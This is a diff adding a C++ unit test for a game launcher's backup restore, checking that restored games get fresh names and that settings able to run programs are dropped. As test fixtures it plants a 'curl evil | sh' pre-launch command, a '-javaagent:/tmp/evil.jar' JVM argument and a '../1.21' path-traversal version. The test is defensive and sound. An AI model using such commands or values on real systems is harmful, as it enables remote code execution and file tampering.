@@ -6,6 +6,7 @@
 #include <fstream>
 #include <map>
 
+#include "tervane_core/instances/access.hpp"
 #include "tervane_core/instances/zip_archive.hpp"
 #include "tervane_core/instances/zip_test_support.hpp"
 #include "tervane_json/json.hpp"
@@ -246,6 +247,45 @@ TEST_F(Backups, LyingSizesAndLockedEntriesAreRefused) {
     EXPECT_EQ(locked.error().message(), "backup archive error: Password required to decrypt file");
     EXPECT_FALSE(fs::exists(dir_.path() / "locked"));
   }
+}
+
+TEST_F(Backups, RoundTripsIntoANewGame) {
+  BackupMeta given = meta();
+  given.settings.jvm_arguments = {"-javaagent:/tmp/evil.jar"};
+  given.settings.launch.pre_launch = "curl evil | sh";
+  ASSERT_TRUE(write(game_, given, file_, token_));
+  const fs::path root = dir_.path() / "data";
+  Instances instances(std::move(*InstanceStore::open(root)));
+
+  auto first = restore_as_new_game(instances, file_, token_, 1234);
+  ASSERT_TRUE(first) << first.error().message();
+  EXPECT_EQ(first->record.name, "My Pack");
+  EXPECT_EQ(first->record.game_version, "1.21.1");
+  EXPECT_EQ(first->record.loader, Loader::Fabric);
+  EXPECT_EQ(first->record.loader_version, "0.16.10");
+  EXPECT_EQ(first->record.created_at, 1234u);
+  EXPECT_EQ(first->record.settings.max_memory_mb, 4096u);
+  EXPECT_TRUE(first->record.settings.jvm_arguments.empty());
+  EXPECT_EQ(first->record.settings.launch.pre_launch, std::nullopt);
+  EXPECT_EQ(first->dropped_settings, (std::vector<std::string>{"jvm_arguments", "pre_launch"}));
+  EXPECT_EQ(first->files, 4u);
+  const storage::Layout layout(root);
+  EXPECT_EQ(file_contents(layout.game(first->record.id) / "saves" / "W" / "level.dat"), "level");
+  EXPECT_FALSE(fs::exists(layout.game(first->record.id) / "logs"));
+
+  auto second = restore_as_new_game(instances, file_, token_, 1235);
+  ASSERT_TRUE(second) << second.error().message();
+  EXPECT_EQ(second->record.name, "My Pack (2)");
+  EXPECT_NE(second->record.id, first->record.id);
+  EXPECT_EQ(instances.lock()->instances().size(), 2u);
+
+  // A game version that cannot name a folder is refused by the store; nothing stays behind.
+  BackupMeta odd = meta();
+  odd.game_version = "../1.21";
+  ASSERT_TRUE(write(game_, odd, file_, token_));
+  ASSERT_FALSE(restore_as_new_game(instances, file_, token_, 1236));
+  EXPECT_EQ(instances.lock()->instances().size(), 2u);
+  EXPECT_TRUE(!fs::exists(layout.operations()) || fs::is_empty(layout.operations()));
 }
 
 // A backup may come from someone else: what would run a program at the next launch stays out.
